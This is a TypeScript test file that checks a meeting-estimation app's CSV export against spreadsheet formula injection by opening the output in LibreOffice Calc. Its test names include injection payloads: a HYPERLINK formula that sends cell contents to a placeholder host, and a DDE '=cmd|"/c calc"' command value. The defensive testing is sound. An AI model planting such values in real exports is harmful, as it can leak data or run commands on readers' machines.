/*
 * Exports made-up meetings to CSV, opens the files in LibreOffice Calc and looks at the cells that
 * come out. `session` and `stories` fill names, titles and descriptions with text that a
 * spreadsheet might take for formulas or split at a separator. `opened` carries the CSV through a
 * file in a shared temporary folder into rows of typed cells. The tests then check that no cell
 * became a formula and that text, numbers and dates kept their kind.
 */
import { mkdtemp, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  CLOSE,
  OPEN,
  POINTS_DECK,
  STORY_ESTIMATED,
  TSHIRT_DECK,
  type DeckKind,
  type RoundAnswer,
  type SessionAnswer,
  type StoryAnswer,
} from '@brevina/protocol';
import { undoCellGuards } from '../../console/src/models/csv';
import { meetingCsv } from '../../console/src/models/meeting-csv';
import { noSpreadsheetProgram, openInSpreadsheet, type SheetCell } from '../support/spreadsheet';

/** Names and titles that a careless or hostile participant or host may give. */
const HOSTILE = [
  'Kim;=1+1',
  'Lee,=2+2',
  '  =HYPERLINK("http://example.invalid/?q="&A1,"click")',
  '@SUM(A1:A9)',
  'Ann\t=1+1',
  '+49 170',
  'Jo"; =cmd|"/c calc"!A1',
];

/**
 * Builds a session with one closed round per inner array of votes. The point at position i belongs
 * to HOSTILE[i], so an array can hold up to seven.
 */
function session(unit: DeckKind, votes: string[][]): SessionAnswer {
  const rounds: RoundAnswer[] = votes.map((points, number) => ({
    id: `r${number}`,
    status: CLOSE,
    number,
    title: HOSTILE[number % HOSTILE.length],
    description: `line one\n=1+1;@x\r\n-2`,
    votes: points.map((point, index) => ({ username: HOSTILE[index], point })),
    storyId: 's1',
    storyRound: number + 1,
  }));
  // An open round without votes, numbered after the closed ones. The reversal below puts it first,
  // ahead of the closed rounds from newest to oldest.
  rounds.push({ id: 'open', status: OPEN, number: votes.length, title: '', description: '', votes: [] });
  return {
    unit,
    title: 'Plan;=1+1',
    access: true,
    sessionId: '111222333444',
    status: OPEN,
    hostName: HOSTILE[0],
    votings: rounds.reverse(),
    users: HOSTILE,
  };
}

const stories: StoryAnswer[] = [
  {
    id: 's1',
    key: 'PROJ-1',
    summary: 'Sign in;=1+1',
    description: '=HYPERLINK("x")',
    status: STORY_ESTIMATED,
    estimate: '1/2',
    estimatedAt: Date.UTC(2026, 11, 24, 12),
    rounds: 2,
  },
];

// When set, noSpreadsheetProgram gives the reason for skipping, which the title then shows.
describe.skipIf(noSpreadsheetProgram !== undefined)(
  `the meeting's CSV opened in LibreOffice Calc${noSpreadsheetProgram ? ` (skipped: ${noSpreadsheetProgram})` : ''}`,
  () => {
    let dir = '';
    beforeAll(async () => {
      dir = await mkdtemp(join(tmpdir(), 'brevina-export-'));
    });
    afterAll(async () => {
      await rm(dir, { recursive: true, force: true });
    });

    async function opened(name: string, csv: string, separator: ',' | ';'): Promise<SheetCell[][]> {
      const file = join(dir, `${name}.csv`);
      await writeFile(file, csv);
      return openInSpreadsheet(file, separator);
    }

    const points = session(POINTS_DECK, [
      ['1/2', '13', '?', 'Coffee', '0', '100', '1/2'],
      ['3', ' ', '1/2', '8', '20', '40', '80'],
    ]);

    it.each([',', ';'] as const)('makes no formula of any cell when split on %j', async (separator) => {
      // The same CSV is read with both separators, because a separator inside a name or title
      // could split the cell and leave a part that starts with an equals sign.
      const sheet = await opened(
        `points-${separator === ',' ? 'comma' : 'semicolon'}`,
        meetingCsv(points, stories),
        separator,
      );
      // Backlog header, story, blank row, round header and two closed rounds make six rows;
      // without this check an empty sheet would pass the next one.
      expect(sheet.length).toBeGreaterThanOrEqual(6);
      expect(sheet.flat().filter((cell) => cell.formula !== undefined)).toEqual([]);
    });

    it('keeps every name, title and card as it was given, and numbers as numbers', async () => {
      const sheet = await opened('points', meetingCsv(points, stories), ',');
      const text = (row: number, column: number) => undoCellGuards(sheet[row][column].text);
      // The backlog, a blank row, then the rounds with their header.
      expect(sheet[0].map((cell) => cell.text)).toEqual([
        'Key',
        'Summary',
        'Estimate',
        'Rounds',
        'Date',
        'Description',
      ]);
      expect([text(1, 0), text(1, 1), text(1, 2), text(1, 5)]).toEqual([
        'PROJ-1',
        'Sign in;=1+1',
        '1/2',
        '=HYPERLINK("x")',
      ]);
      // A spreadsheet may read 1/2 as a date, so the estimate has to arrive as text.
      expect(sheet[1][2].type).toBe('string');
      expect(sheet[1][3]).toMatchObject({ type: 'float', text: '2' });
      expect(sheet[1][4]).toMatchObject({ type: 'date' });
      expect(sheet[2]).toEqual([]);
      const header = sheet[3].map((cell) => undoCellGuards(cell.text));
      // The participants' columns start at index 5 and keep the order of the session's users.
      expect(header.slice(5, 5 + HOSTILE.length)).toEqual(HOSTILE);
      // Oldest round first, although the session lists the newest first: row 4 is round 0 and row
      // 5 is round 1.
      const [first, second] = [sheet[4], sheet[5]];
      const vote = (row: SheetCell[], name: string) => row[header.indexOf(name)];
      expect(vote(first, 'Kim;=1+1')).toMatchObject({ type: 'string' });
      expect(undoCellGuards(vote(first, 'Kim;=1+1').text)).toBe('1/2');
      expect(vote(first, 'Lee,=2+2')).toMatchObject({ type: 'float', text: '13' });
      expect(vote(first, '@SUM(A1:A9)').text).toBe('Coffee');
      expect(undoCellGuards(second[header.indexOf('Title')].text)).toBe(HOSTILE[1]);
      // The CR LF before the last line of the description comes back as a plain line feed.
      expect(undoCellGuards(first[header.indexOf('Description')].text)).toBe('line one\n=1+1;@x\n-2');
      // The count of "1/2" cards stands under the card's own label, and the mean is a number.
      expect(undoCellGuards(sheet[3][header.indexOf('1/2')].text)).toBe('1/2');
      // The first and the seventh participant both chose 1/2 in this round, which makes two.
      expect(first[header.indexOf('1/2')]).toMatchObject({ type: 'float', text: '2' });
      expect(first[header.indexOf('Mean')]).toMatchObject({ type: 'float' });
    });

    it('names the most chosen size of a T-shirt round', async () => {
      // M is chosen three times, L and XS once each.
      const sizes = session(TSHIRT_DECK, [['M', 'L', 'M', 'XS', '?', 'Coffee', 'M']]);
      const sheet = await opened('sizes', meetingCsv(sizes, []), ';');
      expect(sheet.flat().filter((cell) => cell.formula !== undefined)).toEqual([]);
      const split = await opened('sizes-comma', meetingCsv(sizes, []), ',');
      // Without stories there is no backlog above the rounds, so their header is row 0 and the
      // round is row 1.
      const header = split[0].map((cell) => cell.text);
      expect(split[1][header.indexOf('Most chosen')].text).toBe('M');
    });
  },
);
